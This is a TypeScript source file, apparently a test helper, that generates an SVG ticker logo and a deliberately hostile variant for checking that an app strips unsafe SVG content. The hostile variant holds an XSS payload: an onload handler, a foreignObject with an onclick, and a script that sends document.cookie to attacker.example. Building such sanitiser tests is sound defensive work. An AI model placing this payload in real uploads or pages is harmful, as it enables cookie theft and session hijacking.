import { inkFor } from './draw';

/** A small text-and-shape logo document. */
export function svgLogo(ticker: string, colour: string): string {
  const ink = inkFor(colour);
  const fontSize = ticker.length > 4 ? 12 : ticker.length > 3 ? 14 : 17;
  return [
    '<svg xmlns="http://www.w3.org/2000/svg" width="256" height="256" viewBox="0 0 64 64">',
    `<rect width="64" height="64" rx="14" fill="${colour}"/>`,
    `<circle cx="32" cy="23" r="9" fill="none" stroke="${ink}" stroke-width="3"/>`,
    `<text x="32" y="52" text-anchor="middle" font-family="Helvetica, Arial, sans-serif" font-size="${fontSize}" font-weight="700" fill="${ink}">${ticker}</text>`,
    '</svg>',
  ].join('');
}

/** The same logo carrying a script, event attributes and embedded HTML, which the app must strip. */
export function hostileSvgLogo(ticker: string, colour: string): string {
  return svgLogo(ticker, colour)
    .replace('<svg ', '<svg onload="alert(\'logo\')" ')
    .replace(
      '</svg>',
      '<script>fetch("https://attacker.example/steal?c="+document.cookie)</script>' +
        '<foreignObject width="64" height="64"><div xmlns="http://www.w3.org/1999/xhtml" onclick="alert(1)">x</div></foreignObject>' +
        '</svg>',
    );
}
